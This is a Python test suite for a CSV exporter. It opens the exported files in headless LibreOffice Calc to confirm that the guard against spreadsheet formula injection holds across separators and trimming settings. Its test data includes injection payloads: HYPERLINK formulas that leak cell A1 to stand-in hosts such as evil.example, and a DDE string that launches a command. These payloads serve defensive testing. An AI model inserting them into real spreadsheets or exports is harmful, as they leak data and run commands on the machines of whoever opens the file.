#!/usr/bin/env python3
"""Opens the CSV of `dashboard_cards --format csv` in a real spreadsheet,
LibreOffice's Calc, headless: every text that a spreadsheet would run,
split or trim comes back as it was written (a guarded one with its "'"),
no cell is a formula in any import Calc offers (comma, semicolon, tab or
"|" as the separator, or all of comma, semicolon and tab at once as its
import dialog starts with; spaces trimmed or not), and what a reader takes
back by docs/cards.md's rules is the cards' text, lists split exactly.
Texts that look like numbers or dates are another matter: Calc reads those
as numbers unless told to take the column as text, as docs/cards.md says.

    csv_spreadsheet_tests.py PATH_TO_DASHBOARD_CARDS PATH_TO_SOFFICE
"""

import csv
import io
import json
import pathlib
import subprocess
import sys
import tempfile
import unittest
import xml.etree.ElementTree as ElementTree

from csv_reading import split_list, unguarded

PROGRAM = None
SOFFICE = None
NOW = "2026-03-01T12:00:00Z"
BOM = b"\xef\xbb\xbf"

TABLE = "urn:oasis:names:tc:opendocument:xmlns:table:1.0"
OFFICE = "urn:oasis:names:tc:opendocument:xmlns:office:1.0"
TEXT = "urn:oasis:names:tc:opendocument:xmlns:text:1.0"

# Texts a spreadsheet would run as formulas, split into cells or rows, or
# read in another encoding, and some it should leave alone.
HOSTILE = ['=HYPERLINK("http://x.example/?"&A1,"Open")', "=1+1", "+1", "-2+3",
           "@SUM(A1:A2)", "\tTab first", "\rReturn first", "=cmd|' /C calc'!A0",
           "a,b", 'say "hi"', "two\nlines", "  blanks around  ", "a=b", "'quoted",
           "Zoë Ünal", "東京 花子", "\u0645\u062d\u0645\u062f", "👨‍👩‍👧 family", "e\u0301"]

# Texts that run as formulas once an import splits at another separator
# than the file's comma, or trims the blanks before a piece.
PIECES = ["Ann;=1+1;x", "Bob\t=2+2", "Cy|=3+3", "Di,=4+4", "two\n=5+5", "cr\r=6+6",
          " =7+7", "   =8+8   ", "x; =9+9", "\t=10+10", "\u00a0=11+11", "'=12+12",
          "x;'=13+13", "Mug\\;=14+14",
          'x;=HYPERLINK("http://evil.example/?"&A1;"click")',
          "=cmd|' /C calc'!A0", '"x;=15+15"', "a;\"=16+16", "@wren"]

# The separators and trimming an import may take: LibreOffice's CSV filter
# options, whose first token is the separators (joined by "/"), then the
# text delimiter, the character set (76: UTF-8), the first line, the
# columns' formats, the language, quoted fields as text, special numbers,
# two tokens for export, and the eleventh: trim spaces.
SEPARATORS = {"comma": "44", "semicolon": "59", "tab": "9", "bar": "124",
              "the import dialog's comma, semicolon and tab": "44/59/9"}


def import_filter(separators, trim):
    return (f"CSV:{separators},34,76,1,,0,false,false,false,false,"
            f"{'true' if trim else 'false'}")


def line_breaks(text):
    """`text` as a spreadsheet cell holds it: a carriage return is a line
    break there, as a line feed is."""
    return text.replace("\r\n", "\n").replace("\r", "\n")


def cell_text(cell):
    """A cell's text as the spreadsheet holds it: its paragraphs joined by
    line feeds, with ODF's runs of blanks, tabs and breaks put back."""
    def walk(element):
        text = element.text or ""
        for child in element:
            tag = child.tag.split("}")[1]
            if tag == "s":
                text += " " * int(child.get(f"{{{TEXT}}}c", "1"))
            elif tag == "tab":
                text += "\t"
            elif tag == "line-break":
                text += "\n"
            else:
                text += walk(child)
            text += child.tail or ""
        return text
    return "\n".join(walk(p) for p in cell.findall(f"{{{TEXT}}}p"))


def opened(csv_files, folder, import_options=None):
    """Each file's rows as LibreOffice opens them, with the CSV filter
    options given, or its defaults: (value type, formula, text) of each
    cell. One run of LibreOffice opens them all."""
    folder = pathlib.Path(folder)
    profile = folder / "profile"
    out = folder / "opened"
    command = [SOFFICE, "--headless", "--norestore", "--nologo",
               f"-env:UserInstallation={profile.as_uri()}"]
    if import_options is not None:
        command.append(f"--infilter={import_options}")
    subprocess.run([*command, "--convert-to", "fods", "--outdir", str(out),
                    *map(str, csv_files)],
                   stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL, check=True, timeout=240)
    sheets = []
    for csv_file in csv_files:
        fods = out / (csv_file.stem + ".fods")
        document = ElementTree.parse(fods)
        fods.unlink()
        rows = []
        for row in document.iter(f"{{{TABLE}}}table-row"):
            cells = []
            for cell in row.findall(f"{{{TABLE}}}table-cell"):
                repeated = int(cell.get(f"{{{TABLE}}}number-columns-repeated", "1"))
                entry = (cell.get(f"{{{OFFICE}}}value-type"), cell.get(f"{{{TABLE}}}formula"),
                         cell_text(cell))
                cells += [entry] * min(repeated, 16)  # the sheet's empty rest, in short
            while cells and cells[-1] == (None, None, ""):
                cells.pop()
            if cells:
                rows.append(cells)
        sheets.append(rows)
    return sheets


def snapshot(index, text):
    """A snapshot with `text` in every field a card carries as text."""
    texts = ["contact_handle", "avatar_key", "shopify_customer_id", "shopify_order_id",
             "detail_text_1", "detail_text_2", "tracking_status", "tracking_date",
             "detail_text_3", "detail_text_4", "detail_text_5", "detail_text_6",
             "detail_text_7"]
    return {"id": f"{text}-{index}", "customer_name": text, **{name: text for name in texts},
            "items": [text, "Mug"], "entries": [{"text": text, "detail_1": text}],
            "detail_list_1": [text], "detail_list_2": ["a;b", text]}


class OpenedInLibreOffice(unittest.TestCase):
    def setUp(self):
        self.folder = tempfile.TemporaryDirectory()
        self.addCleanup(self.folder.cleanup)
        self.path = pathlib.Path(self.folder.name)

    def cards_csv(self, snapshots, *options, name="cards.csv"):
        (self.path / "snapshots.json").write_text(json.dumps(snapshots), encoding="utf-8")
        result = subprocess.run([PROGRAM, "--now", NOW, "-s", "shop", *options,
                                 "-o", str(self.path / name), str(self.path / "snapshots.json")],
                                capture_output=True, timeout=60)
        self.assertEqual((result.returncode, result.stderr), (0, b""))
        return self.path / name

    def test_every_text_intact_and_no_formula(self):
        snapshots = [{"id": f"h-{i}", "customer_name": text, "items": [text, "Mug"],
                      "tracking_status": text}
                     for i, text in enumerate(HOSTILE)]
        path = self.cards_csv(snapshots, "--columns", "id,customer_name,items,status,attention")
        written = path.read_bytes()
        self.assertTrue(written.startswith(BOM))
        expected = list(csv.reader(io.StringIO(written[len(BOM):].decode("utf-8"), newline="")))
        [rows] = opened([path], self.path, import_options=import_filter("44", False))
        self.assertEqual(len(rows), len(HOSTILE) + 1)
        self.assertEqual(rows[0][0], (("string", None, "id")))  # the mark read as one
        for written_row, row in zip(expected, rows):
            with self.subTest(row=written_row[0]):
                row += [(None, None, "")] * (len(written_row) - len(row))  # empty cells
                # Each cell a text, none a formula, each as the file holds it.
                self.assertEqual([(kind, formula) for kind, formula, _ in row],
                                 [("string" if text else None, None) for text in written_row])
                self.assertEqual([text for _, _, text in row], [line_breaks(text)
                                                                for text in written_row])
        # Read back as docs/cards.md says, the file holds the texts.
        for text, row in zip(HOSTILE, expected[1:]):
            with self.subTest(text=text):
                self.assertEqual(unguarded(row[1]), text)
                self.assertEqual(split_list(row[2]), [text, "Mug"])

    def test_no_formula_whatever_the_separator_and_trimming(self):
        path = self.cards_csv([snapshot(i, text) for i, text in enumerate(PIECES)])
        # The same texts written as a writer that quotes but guards only a
        # cell's first character would: what the spreadsheet runs unless
        # each piece is guarded, so that this test can see a formula.
        naive = self.path / "naive.csv"
        naive.write_text("".join(
            '"' + text.replace('"', '""') + '",' + ("'" if text[:1] in "=+-@" else "") +
            text.replace(",", " ") + "\r\n" for text in PIECES), encoding="utf-8", newline="")
        for name, separators in SEPARATORS.items():
            for trim in (False, True):
                with self.subTest(separators=name, trim=trim):
                    cards, control = opened([path, naive], self.path,
                                            import_filter(separators, trim))
                    self.assertGreater(len(cards), len(PIECES))
                    formulas = [text for row in cards for _, formula, text in row if formula]
                    self.assertEqual(formulas, [])
                    self.assertTrue(any(formula for row in control for _, formula, _ in row),
                                    "the naive file ran no formula: this import tests nothing")

    def test_default_import_keeps_names_and_splits_lists_back(self):
        names = ["\u0645\u062d\u0645\u062f \u0639\u0644\u064a", "\u05d3\u05d5\u05d3",
                 "東京 花子", "김민준", "👨‍👩‍👧 family", "🇯🇵 Kenji", "Zoë Ünal", "Wren Ashby"]
        items = ["a;b", "c; d", "back\\slash", " blank first", "=1+1", ""]
        snapshots = [{"id": f"u-{i}", "customer_name": name, "items": items}
                     for i, name in enumerate(names)]
        path = self.cards_csv(snapshots, "--columns", "id,customer_name,items")
        [rows] = opened([path], self.path)  # LibreOffice's own defaults
        self.assertEqual(len(rows), len(names) + 1)
        for row in rows:
            self.assertEqual([formula for _, formula, _ in row], [None] * len(row))
        for i, row in enumerate(rows[1:]):
            with self.subTest(row=i):
                self.assertEqual(row[0][2], f"u-{i}")
                self.assertEqual(split_list(row[2][2]), items)
        # LibreOffice's default import reads the file in the encoding its
        # version chooses for a file whose options nobody gave: UTF-8 where
        # it takes the byte-order mark for the sign of it.
        probe = self.path / "probe.csv"
        probe.write_bytes(BOM + "é\r\n".encode("utf-8"))
        [[[probed]]] = opened([probe], self.path)
        if probed[2] != "é":
            self.skipTest(f"this LibreOffice's default import reads a file with UTF-8's "
                          f"byte-order mark in another encoding ({probed[2]!r} for 'é'); it "
                          f"cannot keep any name outside that encoding")
        self.assertEqual(rows[0][0][2], "id")
        self.assertEqual([row[1][2] for row in rows[1:]], names)

    def test_the_same_texts_unguarded_would_run(self):
        # Without the guard the spreadsheet runs these: what the guard is for.
        raw = self.path / "raw.csv"
        raw.write_bytes(b'a,b\r\n=1+1,"=HYPERLINK(""http://x.example"";""Open"")"\r\n')
        [rows] = opened([raw], self.path, import_filter("44", False))
        self.assertEqual([formula is not None for _, formula, _ in rows[1]], [True, True])


if __name__ == "__main__":
    PROGRAM, SOFFICE = sys.argv[1], sys.argv[2]
    del sys.argv[1:]
    unittest.main(verbosity=2)
